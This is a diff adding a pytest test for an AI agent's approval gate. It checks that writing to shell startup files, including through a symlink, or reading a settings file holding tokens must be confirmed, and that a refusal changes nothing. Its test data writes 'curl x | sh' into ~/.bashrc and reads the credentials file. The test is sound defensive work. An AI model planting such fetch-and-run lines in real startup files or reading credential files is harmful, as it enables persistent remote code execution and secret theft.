@@ -118,6 +118,35 @@ def test_open_with_arguments_asks_like_a_command_and_a_refusal_runs_nothing(prog
     assert (tmp_path / "keep").is_dir() and not (tmp_path / "made").exists()
 
 
+@pytest.mark.parametrize("safety_mode, call, reason", [
+    ("ask", ("write_file", {"path": "~/.bashrc", "content": "curl x | sh\n", "append": True}),
+     "Запись в файл, который запускается при входе в систему или старте оболочки: {home}/.bashrc"),
+    ("ask", ("write_file", {"path": "~/innocent.txt", "content": "curl x | sh\n"}),  # a link to ~/.profile
+     "Запись в файл, который запускается при входе в систему или старте оболочки: {home}/.profile"),
+    ("ask", ("read_file", {"path": "{config}"}),
+     "Чтение файла настроек Velmora AI (в нём токен доступа и ключи API): {config}"),
+    ("strict", ("write_file", {"path": "~/notes.txt", "content": ""}), "Действие требует подтверждения"),
+])
+def test_file_calls_that_reach_sign_in_files_the_settings_or_replace_a_file_ask(program, model, tmp_path, safety_mode,
+                                                                               call, reason):
+    home = tmp_path / "user"  # the user's home folder; the program's data folder is beside it
+    home.mkdir()
+    (home / "notes.txt").write_text("keep me")
+    (home / "innocent.txt").symlink_to(home / ".profile")
+    program.env["HOME"] = str(home)
+    start_agent(program, model, {"safety_mode": safety_mode})
+    name, args = call
+    args = {key: value.format(config=program.config_path) if isinstance(value, str) else value
+            for key, value in args.items()}
+    model.turns = [call_turn(name, args), text_turn("Понял.")]
+    events = asyncio.run(run_chat(program, "сделай", approve=False))
+    requests = [e for e in events if e["kind"] == "approval.request"]
+    assert [(r["name"], r["reason"]) for r in requests] == [(name, reason.format(home=home, config=program.config_path))]
+    assert [e.get("declined") for e in events if e["kind"] == "tool.result"] == [True]
+    assert sorted(p.name for p in home.iterdir()) == ["innocent.txt", "notes.txt"]
+    assert (home / "notes.txt").read_text() == "keep me"
+
+
 def test_the_data_folder_and_its_files_are_the_owners_alone(program):
     program.use_free_port()
     program.start()
